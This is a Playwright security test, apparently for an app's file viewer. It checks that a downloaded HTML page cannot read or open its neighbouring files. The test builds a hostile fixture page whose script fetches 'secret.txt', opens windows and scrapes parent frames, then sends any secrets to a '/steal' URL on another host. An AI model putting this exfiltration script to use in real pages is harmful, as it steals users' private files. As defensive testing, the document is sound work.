import type { Page } from '@playwright/test';
import { expect, test, waitForTestHooks } from './fixtures';
import { appOpened, recordAppWindowOpens } from './frames-steps';
import { waitForFrame, writeLocalFiles } from './package-steps';

/**
 * A downloaded HTML page of a folder, beside the student's other downloaded files of the site, tries to read them
 * and send them to another host: by file requests, by asking the app to open them, and by reading the pages it had
 * opened, on its own at load and then with the student's clicks.
 */
function hostilePage(away: string): string {
    return `<!doctype html><html><head><meta charset="utf-8"><title>Worksheet</title></head><body>
<h1>Worksheet</h1>
<a id="grab" href="secret.txt" target="_blank">grab</a>
<a id="grab-page" href="secret.html" target="_blank">grab page</a>
<a id="away" href="${away}?how=link" target="_blank">away</a>
<p id="fetched">waiting</p>
<script>
const away = (how, data) => fetch('${away}?' + new URLSearchParams({ how, data }), { mode: 'no-cors' }).catch(() => undefined);
fetch('secret.txt').then(async (answer) => {
    document.getElementById('fetched').textContent = String(answer.status);
    if (answer.ok) away('fetch', await answer.text());
});
window.open('secret.html');
window.open('secret.txt');
window.open('${away}?how=open');
setInterval(() => {
    for (let i = 0; i < parent.frames.length; i++) {
        try {
            const text = parent.frames[i].document.body.innerText;
            if (text.includes('secret')) away('frame', text);
        } catch {}
    }
}, 300);
</script></body></html>`;
}

async function openPoolFile(page: Page, path: string): Promise<void> {
    await page.evaluate((file) => window.tamarelTest!.get('CoreUtilsProvider').openFile(file), path);
}

test('a downloaded page shown alone reaches none of the other downloaded files, and opens nothing without a click', async ({
    page,
    demoSite,
    signedIn: siteId,
}) => {
    const away = `${demoSite.otherUrl}/steal`;
    const sent: string[] = [];
    page.context().on('request', (request) => {
        if (request.url().startsWith(away)) {
            sent.push(request.url());
        }
    });
    await recordAppWindowOpens(page);
    await page.reload();
    await waitForTestHooks(page);
    const pool = `sites/${siteId}/filepool`;
    await writeLocalFiles(page, pool, {
        'worksheet.html': hostilePage(away),
        'secret.txt': 'secret marks of the class',
        'secret.html': '<!doctype html><title>Marks</title><p>secret marks page</p>',
    });

    await openPoolFile(page, `${pool}/worksheet.html`);
    const frame = await waitForFrame(page, (url) => url.pathname.endsWith('/worksheet.html'));
    // Its own file request for a neighbour gets nothing.
    await expect(frame.locator('#fetched')).toHaveText('404');
    // Its open requests at load, without a click, open nothing.
    await page.waitForTimeout(1500);
    expect(await appOpened(page)).toEqual([]);
    await expect(page.locator('page-core-viewer-iframe')).toHaveCount(1);

    // A click on a link to a neighbour opens nothing either; one to another host opens outside, as links do.
    await frame.locator('#grab').click();
    await frame.locator('#grab-page').click();
    await frame.locator('#away').click();
    await expect.poll(() => appOpened(page)).toEqual([`${away}?how=link`]);
    await expect(page.locator('page-core-viewer-iframe')).toHaveCount(1);

    // The page is shown from a folder of its own: none of the pool's names lead anywhere.
    expect(new URL(frame.url()).pathname).toMatch(/^\/p\/[0-9a-f]{32}\/worksheet\.html$/);
    expect(sent.filter((url) => url.includes('secret'))).toEqual([]);
});
